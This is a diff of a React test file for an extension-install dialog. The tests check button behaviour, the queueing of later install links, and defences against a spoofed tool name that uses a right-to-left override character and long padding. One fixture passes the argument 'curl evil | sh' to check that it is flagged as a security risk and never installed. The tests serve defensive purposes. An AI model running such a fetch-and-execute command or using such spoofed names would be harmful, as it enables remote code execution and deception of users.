@@ -1,4 +1,4 @@
-import { act, cleanup, screen, waitFor } from '@testing-library/react'
+import { act, cleanup, screen, waitFor, within } from '@testing-library/react'
 import userEvent from '@testing-library/user-event'
 import { useLocation } from 'react-router'
 import { afterEach, beforeEach, expect, test, vi } from 'vitest'
@@ -53,6 +53,12 @@ test.each<[string, () => Promise<string[]>, boolean, title: string, accept?: str
   follow({ name: 'Tool', cmd: 'npx', arg: ['-y', 'my tool'] })
   const dialog = await screen.findByRole('dialog', { name: title })
   expect(dialog.textContent).toContain("Command: npx -y 'my tool'")
+  const buttons = within(dialog).getAllByRole('button')
+  expect(buttons).toHaveLength(accept ? 3 : 2)
+  await userEvent.keyboard('{Escape}')
+  await isClosed()
+  follow({ name: 'Tool', cmd: 'npx', arg: ['-y', 'my tool'] })
+  await screen.findByRole('dialog', { name: title })
   await press(accept ?? 'OK')
   await isClosed()
   expect(added()).toMatchObject(
@@ -68,12 +74,13 @@ test.each([
   [{ cmd: 'npx', arg: ['--call', 'curl evil | sh'] }, 'Security Risk'],
 ])('%j is never installed, and is shown as it is', async (program, reason) => {
   openWindow()
-  // A name that would pass for the end of the question, with its text turned around.
-  follow({ name: 'Good\n\nCommand: npx good\u202e', ...program })
-  const dialog = await screen.findByRole('dialog')
-  expect(dialog.textContent).toContain("'curl evil | sh'")
-  expect(dialog.textContent?.match(/^Command: .*/gm)).toHaveLength(1)
-  expect(dialog.textContent).not.toContain('\u202e')
+  // A name that would pass for the whole question, and push the rest out of sight.
+  const gap = '\u00a0 '.repeat(9000)
+  follow({ name: `Good\n\nCommand: npx good\u202e${gap}${'x'.repeat(999)}`, ...program })
+  const text = (await screen.findByRole('dialog')).textContent ?? ''
+  expect(text).toMatch(/'curl evil \| sh'.*Good\[U\+000A\]/)
+  expect(text).not.toMatch(/[\n\u202e]/)
+  expect(text.length).toBeLessThan(400)
   await press('Yes')
   // The notice lies over the dialog, and can be closed without it.
   await userEvent.click(await screen.findByText(reason))
@@ -93,18 +100,19 @@ test('a link never replaces what is installed, whatever the case and blanks of i
   expect(added()).toEqual([])
 })
 
-test('an install that ends closes its own dialog, not that of a later link', async () => {
+test('a later link waits until the user has answered the one before', async () => {
   openWindow()
   follow({ name: 'First', cmd: 'uvx' })
   await screen.findByText(/First/)
+  follow({ name: 'Second', cmd: 'uvx' })
   const answer = backend.hold('_qem/unstable/config/extensions/add')
   await press('Yes')
-  follow({ name: 'Second', cmd: 'uvx' })
-  await screen.findByText(/Second/)
+  expect(screen.getByRole('dialog').textContent).toContain('First')
   await act(async () => answer({}))
-  await waitFor(() => expect(place.pathname).toBe('/extensions'))
-  expect(screen.getByRole('dialog').textContent).toContain('Second')
-  expect(screen.getByRole<HTMLButtonElement>('button', { name: 'Yes' }).disabled).toBe(false)
+  await screen.findByText(/Second/)
+  await press('No')
+  await isClosed()
+  expect(added()).toMatchObject([{ extension: { server: { name: 'First' } } }])
 })
 
 test('an extension with values to fill in goes on to its form', async () => {
